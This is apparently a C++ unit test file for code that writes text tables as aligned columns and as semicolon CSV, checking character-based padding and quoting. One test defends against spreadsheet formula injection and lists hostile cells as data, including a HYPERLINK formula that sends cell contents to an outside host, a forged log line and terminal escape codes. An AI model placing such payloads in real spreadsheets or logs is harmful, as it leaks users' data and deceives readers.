/*
 * Checks the two ways a table of strings is written as lines: AlignedLines for columns read by
 * eye, CsvLines for a spreadsheet. In both, the number passed is how many leading columns hold
 * text; the columns after them are amounts, aligned right and left unguarded in CSV. CSV cells are
 * also read back through ReadCsv, to compare what a reader gets and not only what was written.
 */
#include "tools/text_table_lines.h"

#include <gtest/gtest.h>

#include "support/csv_reader.h"

namespace {

const std::vector<std::vector<std::string>> Table = {
    {"code", "societe", "total"},
    {"0101", "PHARMACIE DE L'ÉTOILE", "1750,4"},
    {"", "FCFA", "1 148 187"},
    {"TOTAL", "", "2"},
};

} // namespace

// The name is 21 characters but 22 bytes, as É takes two; padding by bytes would shift its amount
// one place left.
TEST(TextTableLinesTest, ColumnsAlignByCharactersTextsLeftAmountsRight) {
    EXPECT_EQ(AlignedLines(Table, 2), (std::vector<std::string>{
                                          "code   societe                    total",
                                          "0101   PHARMACIE DE L'ÉTOILE     1750,4",
                                          "       FCFA                   1 148 187",
                                          "TOTAL                                 2",
                                      }));
}

// With 0 text columns, a cell is quoted only for its separator or quotes. The empty last field
// still leaves its semicolon.
TEST(TextTableLinesTest, CsvQuotesOnlyTheFieldsThatNeedIt) {
    EXPECT_EQ(CsvLines({{"a;b", "say \"hi\"", "1750,4", ""}}, 0),
              (std::vector<std::string>{"\"a;b\";\"say \"\"hi\"\"\";1750,4;"}));
    EXPECT_EQ(CsvLines(Table, 2).front(), "code;societe;total");
}

// Text from outside never becomes a formula, a line of its own or bytes that are not UTF-8 in the
// spreadsheet; the amounts we wrote, a negative one too, stay numbers.
TEST(TextTableLinesTest, CsvCellsFromOutsideAreReadBackAsTheTextTheyWere) {
    // The apostrophe depends on the text before escaping: a leading tab gets one although the
    // written cell then starts with a backslash.
    const struct {
        const char* name;
        std::string text;
        std::string read;
    } cases[] = {
        {"formula", "=HYPERLINK(\"http://x/?\"&A1;\"Voir\")", "'=HYPERLINK(\"http://x/?\"&A1;\"Voir\")"},
        {"plus", "+1+1", "'+1+1"},
        {"minus", "-2+3", "'-2+3"},
        {"at", "@SUM(A1)", "'@SUM(A1)"},
        {"tab", "\t=1+1", "'\\t=1+1"},
        {"carriage return", "\r=1+1", "'\\r=1+1"},
        {"markup", "<b>X</b> <img src=\"/x.png\">", "<b>X</b> <img src=\"/x.png\">"},
        {"line break", "x\n-- 16/12/2026 05:00:00 --", "x\\n-- 16/12/2026 05:00:00 --"},
        {"control bytes", "\x01\x1b[31mROUGE", "\\x01\\x1b[31mROUGE"},
        {"not UTF-8", "CAF\xC9", "CAF\xEF\xBF\xBD"},
        {"formula inside", "A=1+1", "A=1+1"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::vector<std::string> lines = CsvLines({{"0101", c.text, "-50,25"}}, 2);
        ASSERT_EQ(lines.size(), 1u);
        // Checked on the raw line, since a quoted CSV field may legally hold a line break that
        // ReadCsv could accept.
        EXPECT_EQ(lines[0].find_first_of("\r\n"), std::string::npos);
        EXPECT_EQ(ReadCsv(lines), (std::vector<std::vector<std::string>>{{"0101", c.read, "-50,25"}}));
    }
}

// Widths are taken after escaping: the name's 20 characters become 24, and the column is 24 wide.
TEST(TextTableLinesTest, AnAlignedRowStaysOneLineAndKeepsItsColumns) {
    const std::vector<std::string> lines = AlignedLines(
        {{"code", "societe", "total"}, {"0101", "x\n-- 16/12/2026 \x1b[2J", "1750,4"}, {"TOTAL", "", "2"}},
        2);
    EXPECT_EQ(lines, (std::vector<std::string>{
                         "code   societe                    total",
                         "0101   x\\n-- 16/12/2026 \\x1b[2J  1750,4",
                         "TOTAL                                 2",
                     }));
}
